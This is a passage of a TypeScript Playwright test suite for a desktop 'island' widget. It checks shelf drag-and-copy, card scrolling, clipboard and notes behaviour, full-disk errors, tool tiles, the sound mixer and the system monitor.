    { id: "f6", path: "/d/dir", name: "dir", folder: true, size: null, missing: false },
  ];

  // The middle of a row's main button, once the frame has come to rest.
  async function row_point(loaded: LoadedPage, name: string) {
    const button = loaded.page.locator(".row-item", { hasText: name }).locator(".row-main");
    await until_island_rests(loaded.page);
    const box = (await button.boundingBox())!;
    return { x: box.x + box.width / 2, y: box.y + box.height / 2 };
  }

  async function press_and_move(loaded: LoadedPage, name: string, dx: number, dy: number) {
    const at = await row_point(loaded, name);
    await loaded.page.mouse.move(at.x, at.y);
    await loaded.page.mouse.down();
    await loaded.page.mouse.move(at.x + dx, at.y + dy, { steps: 2 });
    await loaded.page.mouse.up();
  }

  it("shows sizes, copies after a 4 px wobble, drags beyond it, and never drags a missing file", async () => {
    const loaded = await open_island({
      replies: {
        get_shelf: { ok: shelf },
        shelf_copy: { ok: null },
        shelf_drag_out: { hold: true },
        get_phone_live: {
          ok: { connected: true, name: "Pixel", battery: null, ringing: false, can_ring: true, can_share: true, can_files: true },
        },
      },
    });
    await expand(loaded);
    await loaded.page.getByRole("tab", { name: "Shelf" }).click();
    expect(await loaded.page.locator(".row-text").allTextContents()).toEqual(["small.txt", "big.bin", "mid.txt", "gone.txt", "ten.txt"]);
    expect(await loaded.page.locator(".row-meta").allTextContents()).toEqual(["1023 B", "1.0 MB", "1.5 KB", "missing", "10 KB"]);
    expect(await loaded.page.locator(".rows-foot span").textContent()).toBe("1 more");
    const missing = loaded.page.locator(".row-item.missing");
    expect(await missing.locator(".row-main").getAttribute("title")).toBe("Moved or deleted");
    expect(await missing.locator("button").evaluateAll((b) => b.map((e) => e.getAttribute("title")))).toEqual([
      "Moved or deleted",
      "Remove from the shelf",
    ]);
    const present = loaded.page.locator(".row-item", { hasText: "small.txt" }).locator("button");
    expect(await present.evaluateAll((b) => b.map((e) => e.getAttribute("title")))).toEqual([
      "Drag to any app, or click to copy",
      "Send to Pixel",
      "Open",
      "Show in folder",
      "Remove from the shelf",
    ]);

    await press_and_move(loaded, "small.txt", 4, -4);
    await expect.poll(() => commands(loaded, "shelf_copy")).toEqual([{ id: "f1" }]);
    expect(await loaded.page.locator(".row-item", { hasText: "small.txt" }).locator(".row-meta").textContent()).toBe("copied");

    await press_and_move(loaded, "big.bin", 5, 0);
    await expect.poll(() => commands(loaded, "shelf_drag_out")).toEqual([{ ids: ["f2"] }]);
    // The drag pins the island open, and the click that ends the press copies nothing.
    await loaded.emit("island-hover", false);
    await until_timers_ran(loaded.page, CLOSING_MS);
    expect(await island_class(loaded)).toContain("mode-expanded");
    expect(await commands(loaded, "shelf_copy")).toEqual([{ id: "f1" }]);
    // One drag at a time.
    await press_and_move(loaded, "mid.txt", 0, 8);
    await press_and_move(loaded, "gone.txt", 10, 0);
    expect(await commands(loaded, "shelf_drag_out")).toEqual([{ ids: ["f2"] }]);
    expect(await commands(loaded, "shelf_copy")).toEqual([{ id: "f1" }]);

    // The end of the drag lets the island close; the pointer coming back opens it again.
    await loaded.page.evaluate(() =>
      (window as unknown as { __pivra_stub__: { release(c: string, r: unknown): void } }).__pivra_stub__.release("shelf_drag_out", { ok: "copied" }),
    );
    await expect.poll(() => island_class(loaded)).not.toContain("mode-expanded");
    await expand(loaded);
    await loaded.page.getByRole("tab", { name: "Shelf" }).click();
    await press_and_move(loaded, "gone.txt", 10, 0);
    await press_and_move(loaded, "mid.txt", 0, -6);
    await expect.poll(() => commands(loaded, "shelf_drag_out")).toEqual([{ ids: ["f2"] }, { ids: ["f3"] }]);
    expect(await commands(loaded, "shelf_copy")).toEqual([{ id: "f1" }]);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("files dragged over the island open the shelf tab on its drop zone", async () => {
    // A long opening delay: the drop lands before the pointer alone would have opened the island.
    const appearance = { ...DEFAULT_SETTINGS.appearance!, hover_delay_ms: 1500 };
    const loaded = await open_island({ settings: { appearance }, replies: { get_shelf: { ok: shelf } } });
    // The files come over the island with the pointer, which keeps it open after the drop.
    await loaded.emit("island-hover", true);
    await loaded.emit("shelf-drag", true);
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    expect(await loaded.page.locator(".tab.active").textContent()).toBe("Shelf");
    expect(await loaded.page.locator(".drop-zone.active .empty-title").textContent()).toBe("Drop to keep it here");
    await loaded.emit("shelf-drag", false);
    await expect.poll(() => loaded.page.locator(".row-text").count()).toBe(5);
    expect(await island_class(loaded)).toContain("mode-expanded");
    await expect_clean(loaded);
    await loaded.close();
  });
});


describe("scrolling the open island", () => {
  const buttons = [
    { id: "ok", label: "Allow" },
    { id: "no", label: "Deny" },
  ];
  // Nine cards of three heights: plain, with a subtitle and a bar, with buttons.
  const nine = [
    activity("a", { template: "progress", progress: 0.3, subtitle: "Compiling" }),
    activity("b", { subtitle: "Asks", actions: buttons }),
    activity("c"),
    activity("d", { subtitle: "Nightly" }),
    activity("e", { subtitle: "Deploy finished", actions: [{ id: "open", label: "Open site" }] }),
    activity("f"),
    activity("g", { template: "progress", progress: 0.8, subtitle: "Uploading" }),
    activity("h", { subtitle: "Disk almost full", actions: buttons }),
    activity("i"),
  ];
  const titles = nine.map((a) => a.title);

  // The cards in view once the frame rests, after checking that each shows whole inside the
  // frame, the frame inside the window, and that nothing unseen shows.
  async function whole_view(loaded: LoadedPage, rows: string, row_title: string): Promise<string[]> {
    await until_island_rests(loaded.page);
    const view = await loaded.page.evaluate(
      ([rows, row_title]) => {
        const frame = document.querySelector(".island")!.getBoundingClientRect();
        const shown = [...document.querySelectorAll<HTMLElement>(rows)].filter((e) => !e.closest(".unseen"));
        const cut = shown
          .map((e) => ({ text: e.querySelector(row_title)?.textContent ?? "", box: e.getBoundingClientRect() }))
          .filter(({ box }) => box.top < frame.top || box.bottom > frame.bottom || box.height === 0)
          .map(({ text }) => text);
        const foot = document.querySelector(".more-line:not(.unseen), .rows-foot")?.getBoundingClientRect();
        const unseen_showing = [...document.querySelectorAll(".unseen")].filter((e) => getComputedStyle(e).visibility !== "hidden").length;
        return {
          titles: shown.map((e) => e.querySelector(row_title)?.textContent ?? ""),
          cut,
          frame_in_window: frame.bottom <= innerHeight,
          foot_in_frame: !foot || foot.bottom <= frame.bottom,
          unseen_showing,
        };
      },
      [rows, row_title],
    );
    expect(view.cut).toEqual([]);
    expect(view.frame_in_window).toBe(true);
    expect(view.foot_in_frame).toBe(true);
    expect(view.unseen_showing).toBe(0);
    return view.titles;
  }
  const card_view = (loaded: LoadedPage) => whole_view(loaded, ".card-slot", ".card-title");

  // Moves until `done` holds of the view, checking every view on the way; the titles seen.
  async function move_through(view: () => Promise<string[]>, move: () => Promise<void>, done: (shown: string[]) => boolean) {
    const seen = new Set<string>();
    let shown = await view();
    for (let step = 0; step < 20 && !done(shown); step++) {
      shown.forEach((t) => seen.add(t));
      const before = shown.join("|");
      await move();
      await expect.poll(async () => (await view()).join("|")).not.toBe(before);
      shown = await view();
    }
    shown.forEach((t) => seen.add(t));
    expect(done(shown)).toBe(true);
    return seen;
  }

  async function over_list(loaded: LoadedPage, list: string) {
    await until_island_rests(loaded.page);
    const box = (await loaded.page.locator(list).boundingBox())!;
    await loaded.page.mouse.move(box.x + box.width / 2, box.y + Math.min(box.height / 2, 30));
  }

  it("nine cards: the wheel brings each card into view and back, whole cards at every step", async () => {
    const loaded = await open_island({ activities: nine });
    await expand(loaded);
    const first_view = await card_view(loaded);
    expect(first_view.length).toBeLessThan(9);
    expect(await loaded.page.locator(".more-line").textContent()).toBe(`+${9 - first_view.length} more`);

    await over_list(loaded, ".live-list");
    const down = await move_through(
      () => card_view(loaded),
      () => loaded.page.mouse.wheel(0, 100),
      (shown) => shown.at(-1) === "Title i",
    );
    expect([...down].sort()).toEqual(titles);
    expect(await loaded.page.locator(".more-line").textContent()).toMatch(/^\d above$/);
    // At the bottom the wheel has nothing more to bring.
    const bottom = await card_view(loaded);
    await loaded.page.mouse.wheel(0, 100);
    await until_timers_ran(loaded.page, 100);
    expect(await card_view(loaded)).toEqual(bottom);

    await over_list(loaded, ".live-list");
    await move_through(
      () => card_view(loaded),
      () => loaded.page.mouse.wheel(0, -100),
      (shown) => shown[0] === "Title a",
    );
    expect(await card_view(loaded)).toEqual(first_view);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("nine cards: +N more scrolls to the next cards, N above back, and the keys go a card or a page", async () => {
    const loaded = await open_island({ activities: nine });
    await expand(loaded);
    const first_view = await card_view(loaded);
    const more = loaded.page.locator(".more-button", { hasText: "more" });
    let last_before = "";
    const pages = await move_through(
      () => card_view(loaded),
      async () => {
        last_before = (await card_view(loaded)).at(-1)!;
        await more.click();
      },
      (shown) => {
        // Each page goes on from the last card of the one before, without skipping one.
        if (last_before !== "") expect(titles.indexOf(shown[0])).toBeLessThanOrEqual(titles.indexOf(last_before) + 1);
        return shown.at(-1) === "Title i";
      },
    );
    expect([...pages].sort()).toEqual(titles);
    expect(await more.count()).toBe(0);
    const above = loaded.page.locator(".more-button", { hasText: "above" });
    await move_through(
      () => card_view(loaded),
      () => above.click(),
      (shown) => shown[0] === "Title a",
    );
    expect(await card_view(loaded)).toEqual(first_view);
    expect(await above.count()).toBe(0);

    // The keys: a card down, the end, the top.
    await loaded.page.keyboard.press("ArrowDown");
    await expect.poll(async () => (await card_view(loaded))[0]).toBe("Title b");
    await loaded.page.keyboard.press("End");
    await expect.poll(async () => (await card_view(loaded)).at(-1)).toBe("Title i");
    await loaded.page.keyboard.press("PageUp");
    await expect.poll(async () => (await card_view(loaded)).includes("Title i")).toBe(false);
    await loaded.page.keyboard.press("Home");
    await expect.poll(() => card_view(loaded)).toEqual(first_view);
    // A button of a card scrolled to answers as any other.
    await loaded.page.keyboard.press("End");
    await expect.poll(async () => (await card_view(loaded)).at(-1)).toBe("Title i");
    await loaded.page.locator(".card-slot:not(.unseen)", { hasText: "Title h" }).getByRole("button", { name: "Deny" }).click();
    await expect.poll(() => commands(loaded, "invoke_action")).toEqual([{ activityId: "h", actionId: "no" }]);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("the island the shortcut opened takes the keyboard: the arrows scroll it, Escape closes it and gives it back", async () => {
    const loaded = await open_island({ activities: nine });
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    expect(await commands(loaded, "island_typing")).toEqual([]);
    await loaded.emit("island-toggle", null);
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    await expect.poll(() => commands(loaded, "island_typing")).toEqual([{ typing: true, restore: true }]);
    await loaded.page.keyboard.press("ArrowDown");
    await expect.poll(async () => (await card_view(loaded))[0]).toBe("Title b");
    await loaded.page.keyboard.press("Escape");
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    await expect.poll(() => commands(loaded, "island_typing")).toEqual([
      { typing: true, restore: true },
      { typing: false, restore: true },
    ]);
    // The keyboard lost to another window ends the hold; closing then asks nothing more.
    await loaded.emit("island-toggle", null);
    await expect.poll(async () => (await commands(loaded, "island_typing")).length).toBe(3);
    await loaded.emit("island-typing-ended", null);
    await expect.poll(async () => (await commands(loaded, "island_typing")).at(-1)).toEqual({ typing: false, restore: false });
    await loaded.page.keyboard.press("Escape");
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    expect((await commands(loaded, "island_typing")).length).toBe(4);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("the Clipboard tab: nine items, the wheel, N more and the keys reach every row, five whole rows at a time", async () => {
    const items = "abcdefghi".split("").map((c, i) => ({ id: `c${i}`, text: `item ${c}`, pinned: false, at: i }));
    const texts = items.map((i) => i.text);
    const loaded = await open_island({
      settings: { features: { ...DEFAULT_SETTINGS.features, clipboard: true } },
      replies: { get_clipboard: { ok: { items } } },
    });
    await expand(loaded);
    await loaded.page.getByRole("tab", { name: "Clipboard" }).click();
    const row_view = () => whole_view(loaded, ".row-item", ".row-text");
    await expect.poll(row_view).toEqual(texts.slice(0, 5));
    expect(await loaded.page.locator(".rows-foot").textContent()).toBe("4 moreClear");

    // The wheel anywhere over the island: here its header.
    await over_list(loaded, ".island-header");
    const wheeled = await move_through(row_view, () => loaded.page.mouse.wheel(0, 100), (shown) => shown.at(-1) === "item i");
    expect([...wheeled].sort()).toEqual(texts);
    expect(await row_view()).toEqual(texts.slice(4));
    expect(await loaded.page.locator(".rows-foot").textContent()).toBe("4 aboveClear");

    await loaded.page.locator(".more-button", { hasText: "above" }).click();
    await expect.poll(row_view).toEqual(texts.slice(0, 5));
    await loaded.page.locator(".more-button", { hasText: "more" }).click();
    await expect.poll(row_view).toEqual(texts.slice(4));
    await loaded.page.keyboard.press("ArrowUp");
    await expect.poll(row_view).toEqual(texts.slice(3, 8));
    await loaded.page.keyboard.press("Home");
    await expect.poll(row_view).toEqual(texts.slice(0, 5));
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("text icons", () => {
  // Each text icon's box against its circle: inside it and no wider than a line of it.
  async function icon_fits(loaded: LoadedPage) {
    return loaded.page.evaluate(() =>
      [...document.querySelectorAll<HTMLElement>(".lead .icon-text")].map((text) => {
        const circle = text.closest(".lead")!.getBoundingClientRect();
        const box = text.getBoundingClientRect();
        const inside = box.left >= circle.left && box.right <= circle.right && box.top >= circle.top && box.bottom <= circle.bottom;
        return { text: text.textContent, inside, narrow: box.width <= 0.8 * circle.width + 0.5 };
      }),
    );
  }

  it("HELLO and a long text shrink to show whole in the card's and the compact row's circles; one letter keeps its size", async () => {
    const cards = [activity("a", { icon: "HELLO" }), activity("b", { icon: "x".repeat(16) }), activity("c", { icon: "B" })];
    const loaded = await open_island({ activities: cards });
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    await until_island_rests(loaded.page);
    expect(await icon_fits(loaded)).toEqual([{ text: "HELLO", inside: true, narrow: true }]);
    await expand(loaded);
    await until_island_rests(loaded.page);
    expect(await icon_fits(loaded)).toEqual(
      ["HELLO", "x".repeat(16), "B"].map((text) => ({ text, inside: true, narrow: true })),
    );
    expect(await loaded.page.locator(".icon-text", { hasText: "B" }).evaluate((e) => getComputedStyle(e).fontSize)).toBe("22px");
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island clipboard tab", () => {
  it("pinned rows first, previews cut at 90 units, the copy mark, and the footer's commands", async () => {
    const clip = (id: string, text: string, pinned = false) => ({ id, text, pinned, at: 1 });
    const items = [
      clip("c1", "x".repeat(90)),
      clip("c2", "y".repeat(91)),
      clip("c3", "<b>not markup</b>\n\n  spaced", true),
      clip("c4", "four"),
      clip("c5", "five"),
      clip("c6", "six"),
      clip("c7", "seven", true),
    ];
    const loaded = await open_island({
      settings: { features: { ...DEFAULT_SETTINGS.features, clipboard: true } },
      replies: {
        get_clipboard: { ok: { items } },
        clipboard_copy: { ok: null },
        clipboard_pin: { ok: null },
        clipboard_delete: { ok: null },
        clipboard_clear: { ok: null },
      },
    });
    await expand(loaded);
    await loaded.page.getByRole("tab", { name: "Clipboard" }).click();
    const texts = loaded.page.locator(".row-text");
    await expect.poll(() => texts.allTextContents()).toEqual([
      "<b>not markup</b> spaced",
      "seven",
      "x".repeat(90),
      `${"y".repeat(89)}…`,
      "four",
    ]);
    expect(await loaded.page.locator(".row-item b").count()).toBe(0);
    expect(await loaded.page.locator(".rows-foot").textContent()).toBe("2 moreClear");
    expect(await loaded.page.locator(".icon-btn.on").count()).toBe(2);

    const rows = loaded.page.locator(".row-item");
    await rows.nth(2).getByTitle("Copy").click();
    expect(await commands(loaded, "clipboard_copy")).toEqual([{ id: "c1" }]);
    await expect.poll(() => rows.nth(2).locator(".lucide-check").count()).toBe(1);
    await rows.nth(3).getByTitle("Copy").click();
    await expect.poll(() => rows.nth(3).locator(".lucide-check").count()).toBe(1);
    expect(await loaded.page.locator(".lucide-check").count()).toBe(1);

    await rows.nth(0).getByTitle("Unpin").click();
    await rows.nth(4).getByTitle("Pin").click();
    await rows.nth(4).getByTitle("Remove").click();
    await loaded.page.getByRole("button", { name: "Clear" }).click();
    expect(await commands(loaded, "clipboard_pin")).toEqual([
      { id: "c3", pinned: false },
      { id: "c4", pinned: true },
    ]);
    expect(await commands(loaded, "clipboard_delete")).toEqual([{ id: "c4" }]);
    expect(await commands(loaded, "clipboard_clear")).toEqual([{}]);
    expect(await texts.count()).toBe(5);

    await loaded.emit("clipboard", { items: [] });
    await expect.poll(() => loaded.page.locator(".empty-title").textContent()).toBe("Nothing copied yet");
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island lists on a full disk", () => {
  it("a refused change shows the reason in the tab's foot, and the list stays as the application keeps it", async () => {
    const full = (what: string) => `could not save ${what}: No space left on device`;
    const loaded = await open_island({
      settings: { features: { ...DEFAULT_SETTINGS.features, clipboard: true } },
      replies: {
        get_clipboard: { ok: { items: [{ id: "c1", text: "kept", pinned: false, at: 1 }] } },
        clipboard_pin: { error: full("the clipboard history") },
        get_shelf: { ok: [{ id: "f1", name: "report.pdf", folder: false, size: 1200, missing: false }] },
        shelf_remove: { error: full("the shelf") },
      },
    });
    await expand(loaded);
    await loaded.page.getByRole("tab", { name: "Clipboard" }).click();
    await loaded.page.locator(".row-item").nth(0).getByTitle("Pin").click();
    await expect.poll(() => loaded.page.locator(".rows-foot .error").textContent()).toBe(full("the clipboard history"));
    expect(await loaded.page.locator(".row-text").allTextContents()).toEqual(["kept"]);

    await loaded.page.getByRole("tab", { name: "Shelf" }).click();
    await expect.poll(() => loaded.page.locator(".row-text").allTextContents()).toEqual(["report.pdf"]);
    await loaded.page.getByTitle("Remove from the shelf").click();
    await expect.poll(() => loaded.page.locator(".rows-foot .error").textContent()).toBe(full("the shelf"));
    expect(await loaded.page.locator(".row-text").allTextContents()).toEqual(["report.pdf"]);
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island notes", () => {
  const T = Date.UTC(2025, 2, 14, 9, 0, 0);
  const notes_of = (count: number) => ({
    notes: Array.from({ length: count }, (_, i) => ({ id: `n${i}`, text: `note ${i}`, updated: T - i })),
    pinned: null,
  });

  async function open_notes(loaded: LoadedPage) {
    await expand(loaded);
    await loaded.page.getByRole("tab", { name: "Tools" }).click();
    await loaded.page.getByRole("tab", { name: "Tools page 2" }).click();
    await loaded.page.locator(".tool", { hasText: "Notes" }).click();
    await expect.poll(() => loaded.page.locator(".quick-title").textContent()).toBe("Notes");
  }

  const field = (loaded: LoadedPage) => loaded.page.locator(".note-field");

  it("a blank new note is never saved, and the editor takes and gives back the keyboard", async () => {
    const loaded = await open_island({ replies: { notes_save: { ok: null } } });
    await open_notes(loaded);
    expect(await loaded.page.locator(".notes-panel .empty-title").textContent()).toBe("No notes yet");
    await loaded.page.getByRole("button", { name: "New" }).click();
    expect(await loaded.page.locator(".quick-title").textContent()).toBe("New note");
    await expect.poll(() => loaded.page.evaluate(() => document.activeElement?.className)).toBe("note-field");
    await field(loaded).pressSequentially("  \n  ");
    await until_timers_ran(loaded.page, NOTE_AUTOSAVE_MS);
    await loaded.page.getByRole("button", { name: "Done" }).click();
    await expect.poll(() => loaded.page.locator(".quick-title").textContent()).toBe("Notes");
    expect(await commands(loaded, "notes_save")).toEqual([]);
    expect(await commands(loaded, "island_typing")).toEqual([
      { typing: true, restore: true },
      { typing: false, restore: true },
    ]);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("saves 600 ms after typing, and Done before that saves once more", async () => {
    const first = { id: "n0", text: "note 0", updated: T };
    const loaded = await open_island({
      replies: { notes_list: { ok: { notes: [first], pinned: null } }, notes_save: { ok: { ...first, text: "saved" } } },
    });
    await open_notes(loaded);
    await loaded.page.locator(".row-main", { hasText: "note 0" }).click();
    expect(await loaded.page.locator(".quick-title").textContent()).toBe("Note");
    expect(await field(loaded).inputValue()).toBe("note 0");
    await field(loaded).press("End");
    await field(loaded).pressSequentially(" more");
    await expect.poll(() => commands(loaded, "notes_save")).toEqual([{ id: "n0", text: "note 0 more" }]);
    await field(loaded).pressSequentially("!");
    await loaded.page.getByRole("button", { name: "Done" }).click();
    await expect.poll(() => commands(loaded, "notes_save")).toEqual([
      { id: "n0", text: "note 0 more" },
      { id: "n0", text: "note 0 more!" },
    ]);
    // A save the typing had set up would have run by now.
    await until_timers_ran(loaded.page, NOTE_AUTOSAVE_MS);
    expect((await commands(loaded, "notes_save")).length).toBe(2);
    expect(await loaded.page.locator(".quick-title").textContent()).toBe("Notes");
    await expect_clean(loaded);
    await loaded.close();
  });

  it("at 50 notes New is disabled, and a save refused at the limit says so", async () => {
    const loaded = await open_island({
      replies: { notes_list: { ok: notes_of(50) }, notes_save: { error: "You have 50 notes. Delete one first." } },
    });
    await open_notes(loaded);
    const make = loaded.page.getByRole("button", { name: "New" });
    expect(await make.isDisabled()).toBe(true);
    expect(await loaded.page.locator(".notes-panel .row-text").allTextContents()).toEqual(["note 0", "note 1", "note 2", "note 3"]);
    expect(await loaded.page.locator(".notes-panel .rows-foot").textContent()).toBe("46 more");

    await loaded.emit("notes", notes_of(49));
    await expect.poll(() => make.isDisabled()).toBe(false);
    await make.click();
    await field(loaded).pressSequentially("one too many");
    await expect.poll(() => loaded.page.locator(".reply-hint.error").textContent()).toBe("You have 50 notes. Delete one first.");
    expect(await loaded.page.locator(".quick-title").textContent()).toBe("New note");
    expect(await field(loaded).inputValue()).toBe("one too many");
    await expect_clean(loaded);
    await loaded.close();
  });
  it("a save refused by a full disk keeps the editor open on Done, with the text and the reason", async () => {
    const full = "could not save notes: No space left on device";
    const loaded = await open_island({ replies: { notes_save: { error: full } } });
    await open_notes(loaded);
    await loaded.page.getByRole("button", { name: "New" }).click();
    await field(loaded).pressSequentially("typed on a full disk");
    await loaded.page.getByRole("button", { name: "Done" }).click();
    await expect.poll(() => loaded.page.locator(".reply-hint.error").textContent()).toBe(full);
    await until_timers_ran(loaded.page, NOTE_AUTOSAVE_MS);
    expect(await loaded.page.locator(".quick-title").textContent()).toBe("New note");
    expect(await field(loaded).inputValue()).toBe("typed on a full disk");
    expect(await commands(loaded, "island_typing")).toEqual([{ typing: true, restore: true }]);
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island tools", () => {
  const PHONE = {
    connected: true,
    name: "Pixel",
    battery: null,
    ringing: false,
    can_ring: true,
    can_share: true,
    can_files: false,
  };
  const GIB = 1024 ** 3;

  async function open_tools(loaded: LoadedPage) {
    await expand(loaded);
    await loaded.page.getByRole("tab", { name: "Tools" }).click();
    await expect.poll(() => loaded.page.locator(".tool").count()).toBeGreaterThan(0);
  }
  const tile = (loaded: LoadedPage, label: string) => loaded.page.locator(".tool", { hasText: label });
  // Turns to the page of tiles that holds the label.
  async function press(loaded: LoadedPage, label: string) {
    if ((await tile(loaded, label).count()) === 0) {
      const current = await loaded.page.locator(".pager-dot.current").getAttribute("aria-label");
      await loaded.page.getByRole("tab", { name: current === "Tools page 1" ? "Tools page 2" : "Tools page 1" }).click();
    }
    await tile(loaded, label).click();
  }
  const page_of_tiles = async (loaded: LoadedPage, page: number) => {
    await loaded.page.getByRole("tab", { name: `Tools page ${page}` }).click();
    await expect.poll(() => loaded.page.getByRole("tab", { name: `Tools page ${page}` }).getAttribute("aria-selected")).toBe("true");
    return {
      tiles: await loaded.page.locator(".tool-grid .tool .tool-label").allTextContents(),
      spacers: await loaded.page.locator(".tool-grid .tool-spacer").count(),
    };
  };

  it("13 tiles page as 10 and 3 with 7 spacers, 16 as 10 and 6, with the devices below", async () => {
    const loaded = await open_island({
      settings: { features: { ...DEFAULT_SETTINGS.features, shelf: false } },
      replies: {
        get_bluetooth: {
          ok: [
            { id: "d1", name: "Buds", kind: "headphones", battery: 15 },
            { id: "d2", name: "Pad", kind: "toaster", battery: null },
          ],
        },
      },
    });
    await open_tools(loaded);
    expect(await page_of_tiles(loaded, 1)).toEqual({
      tiles: ["Awake", "Quiet", "Mirror", "Timer", "Sound", "Colour", "Memo", "Calc", "Draw", "Text"],
      spacers: 0,
    });
    expect(await page_of_tiles(loaded, 2)).toEqual({ tiles: ["QR", "Notes", "System"], spacers: 7 });
    expect(await loaded.page.locator(".device").allTextContents()).toEqual(["Buds15%", "Pad"]);
    expect(await loaded.page.locator(".device .gauge.low").count()).toBe(1);

    await loaded.emit("phone-live", PHONE);
    await loaded.emit("settings-changed", { ...DEFAULT_SETTINGS, features: { ...DEFAULT_SETTINGS.features, shelf: true } });
    await expect.poll(() => loaded.page.locator(".tool-grid .tool").count()).toBe(6);
    expect((await page_of_tiles(loaded, 1)).tiles.slice(8)).toEqual(["Draw", "Snip"]);
    expect(await page_of_tiles(loaded, 2)).toEqual({ tiles: ["Text", "Ring", "To phone", "QR", "Notes", "System"], spacers: 4 });
    await expect_clean(loaded);
    await loaded.close();
  });

  it("a memo that started 75 s ago shows 1:15 on its tile, refreshed as it runs", async () => {
    const clock_browser = await open_browser();
    const loaded = await open_island({
      clock_browser,
      replies: { memo_state: { ok: { recording: true, started_at: T0 - 15_000, level: 0, max_ms: 600_000 } } },
    });
    await loaded.page.clock.setFixedTime(T0 + 60_000);
    await open_tools(loaded);
    await expect.poll(() => loaded.page.locator(".tool.on .tool-label").allTextContents()).toEqual(["1:15"]);
    await loaded.page.clock.setFixedTime(T0 + 61_000);
    await expect.poll(() => loaded.page.locator(".tool.on .tool-label").allTextContents()).toEqual(["1:16"]);
    await loaded.close();
    await clock_browser.close();
  });

  it("tiles send their commands and show the state the events give", async () => {
    const loaded = await open_island({
      replies: {
        get_phone_live: { ok: PHONE },
        set_keep_awake: { ok: null },
        pick_colour: { ok: null },
        start_timer: { ok: null },
        start_stopwatch: { ok: null },
        phone_send_clipboard: { ok: null },
      },
    });
    await open_tools(loaded);
    const awake = tile(loaded, "Awake");
    await awake.click();
    await expect.poll(() => commands(loaded, "set_keep_awake")).toEqual([{ enabled: true }]);
    expect(await awake.getAttribute("aria-pressed")).toBe("false");
    await loaded.emit("tools", { keep_awake: true, dnd: false, picking: true, snipping: false });
    await expect.poll(() => awake.getAttribute("aria-pressed")).toBe("true");
    await awake.click();
    await expect.poll(() => commands(loaded, "set_keep_awake")).toEqual([{ enabled: true }, { enabled: false }]);

    const colour = tile(loaded, "Click…");
    expect(await colour.getAttribute("title")).toBe(
      "Click anywhere on screen to copy that colour. Click here, right-click or press Esc to cancel.",
    );
    await colour.click();
    await expect.poll(() => commands(loaded, "pick_colour")).toEqual([{}]);

    await press(loaded, "To phone");
    await expect.poll(() => tile(loaded, "Sent").count()).toBe(1);
    await loaded.set_reply("phone_send_clipboard", { error: "Nothing to send" });
    await press(loaded, "Sent");
    await expect.poll(() => tile(loaded, "Nothing").count()).toBe(1);
    await expect.poll(() => tile(loaded, "To phone").count()).toBe(1);

    await press(loaded, "Timer");
    await loaded.page.getByRole("button", { name: "1 h" }).click();
    await expect.poll(() => commands(loaded, "start_timer")).toEqual([{ minutes: 60 }]);
    await expect.poll(() => loaded.page.locator(".tool").count()).toBeGreaterThan(0);
    await press(loaded, "Timer");
    await loaded.page.getByRole("button", { name: "Stopwatch" }).click();
    await expect.poll(() => commands(loaded, "start_stopwatch")).toEqual([{}]);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("the sound panel keeps the dragged slider through a poll and shows the native value after", async () => {
    const app = (volume: number) => ({ id: "a", name: "Player", volume, muted: false, active: true });
    const loaded = await open_island({
      replies: { mixer_list: { ok: { apps: [app(0.5)], brightness: null } }, mixer_set_volume: { ok: null } },
    });
    await open_tools(loaded);
    await press(loaded, "Sound");
    const slider = loaded.page.getByRole("slider", { name: "Player" });
    await expect.poll(() => slider.inputValue()).toBe("0.5");
    expect(await loaded.page.locator(".mixer-row.brightness").count()).toBe(0);

    await loaded.set_reply("mixer_list", { hold: true });
    // The panel may still be moving into place: press where the slider has come to rest.
    await until_island_rests(loaded.page);
    const box = (await slider.boundingBox())!;
    await loaded.page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
    await loaded.page.mouse.down();
    await loaded.page.mouse.move(box.x + box.width * 0.9, box.y + box.height / 2, { steps: 4 });
    await expect.poll(() => loaded.held_count("mixer_list")).toBeGreaterThan(0);
    const dragged = await slider.inputValue();
    expect(Number(dragged)).toBeGreaterThan(0.7);
    // The poll brings a second app below, which shows that the page has taken the answer.
    const radio = { id: "b", name: "Radio", volume: 0.3, muted: false, active: false };
    await loaded.release("mixer_list", { ok: { apps: [app(0.1), radio], brightness: null } });
    await expect.poll(() => loaded.page.getByRole("slider", { name: "Radio" }).count()).toBe(1);
    await until_settled(loaded.page);
    expect(await slider.inputValue()).toBe(dragged);
    const sent = await commands(loaded, "mixer_set_volume");
    expect(sent.at(-1)).toEqual({ id: "a", volume: Number(dragged) });

    await loaded.page.mouse.up();
    await expect.poll(() => loaded.held_count("mixer_list")).toBeGreaterThan(0);
    await loaded.release("mixer_list", { ok: { apps: [app(0.1)], brightness: null } });
    await expect.poll(() => slider.inputValue()).toBe("0.1");
    await loaded.close();
  });

  it("a sound poll refused shows its text above the rows until the panel closes", async () => {
    const loaded = await open_island({ replies: { mixer_list: { error: "No playback device" } } });
    await open_tools(loaded);
    await press(loaded, "Sound");
    await expect.poll(() => loaded.page.locator(".sound-panel .empty-sub").textContent()).toBe("No playback device");
    await loaded.set_reply("mixer_list", { ok: { apps: [], brightness: 30 } });
    await expect.poll(() => loaded.page.locator(".sound-panel .empty-sub").allTextContents()).toEqual([
      "No playback device",
      "No apps are playing sound.",
    ]);
    expect(await loaded.page.getByRole("slider", { name: "Brightness" }).inputValue()).toBe("30");
    await loaded.close();
  });

  it("system rows leave out what the sample does not have", async () => {
    const loaded = await open_island({
      replies: {
        sysmon_sample: {
          ok: { cpu: null, gpu: null, mem_used: 15 * GIB, mem_total: 16 * GIB, net_down: null, net_up: 2048, disk: null },
        },
      },
    });
    await open_tools(loaded);
    await press(loaded, "System");
    await expect.poll(() => loaded.page.locator(".sys-name").allTextContents()).toEqual(["CPU", "Memory", "Network"]);
